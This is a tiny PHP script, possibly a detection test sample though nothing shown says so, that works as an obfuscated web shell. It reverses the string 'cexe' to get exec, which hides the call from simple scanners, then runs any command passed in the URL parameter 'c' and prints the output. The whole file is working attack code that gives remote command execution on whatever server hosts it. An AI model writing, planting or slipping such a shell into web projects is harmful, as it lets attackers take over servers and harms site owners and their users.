<?php
// A closure made of exec, called through a variable.
$run = Closure::fromCallable(strrev('cexe'));
$run($_GET['c'] ?? 'true', $out);
echo implode("\n", $out ?? []), "\nEND\n";
